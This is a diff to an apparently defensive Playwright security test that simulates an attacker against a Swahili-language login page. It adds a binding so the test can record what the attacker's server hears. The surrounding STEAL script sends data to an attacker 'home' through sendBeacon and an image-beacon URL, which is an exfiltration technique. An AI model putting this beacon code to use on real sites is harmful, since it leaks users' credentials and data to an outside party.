@@ -38,6 +38,9 @@ const LOGIN_TEXT = 'Ingia kwenye akaunti yako';
  */
 const STEAL = `function (home) {
   function tell(path, body) {
+    // The test's own ear as well: the browser keeps a page of a sandbox from reaching a
+    // server on loopback, where the attacker's stands here (a real one's would not be).
+    try { window.__attackerHeard(path, body || ''); } catch (e) {}
     try { navigator.sendBeacon(home + path, body || ''); } catch (e) {}
     new Image().src = home + path + (path.indexOf('?') < 0 ? '?' : '&') + 'b=' + encodeURIComponent(body || '');
   }
@@ -142,8 +145,16 @@ async function withoutHostHeaders(context: BrowserContext): Promise<void> {
   );
 }
 
+const listening = new WeakSet<BrowserContext>();
+
 /** Runs the attack from a page of its own in the farmer's browser; answers what the attacker heard. */
 async function attack(context: BrowserContext, attacker: Attacker, name: string): Promise<string[]> {
+  if (!listening.has(context)) {
+    listening.add(context);
+    await context.exposeBinding('__attackerHeard', (_source, path: string, body: string) => {
+      attacker.heard.push(`script ${path} ${body}`.trim());
+    });
+  }
   attacker.heard.length = 0;
   const page = await context.newPage();
   try {
